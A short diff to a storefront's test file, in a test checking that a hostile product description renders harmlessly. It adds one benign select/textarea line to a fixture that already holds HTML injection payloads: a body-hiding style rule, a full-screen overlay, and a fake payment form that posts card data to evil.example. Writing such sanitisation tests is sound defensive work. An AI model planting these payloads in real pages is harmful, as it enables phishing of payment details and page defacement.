@@ -231,6 +231,7 @@ it('renders a hostile description harmlessly, hiding nothing', async () => {
     '<style>body{display:none}</style>',
     '<div style="position:fixed;inset:0;background:red;z-index:9999">cover</div>',
     '<form action="https://evil.example/"><input name="card"><button>Pay</button></form>',
+    '<select><option>one</option></select><textarea>notes</textarea>',
     '<a href="https://shop.example/care">care page</a>',
   ].join('');
   storefront.addProduct(mugFixture(hostile));
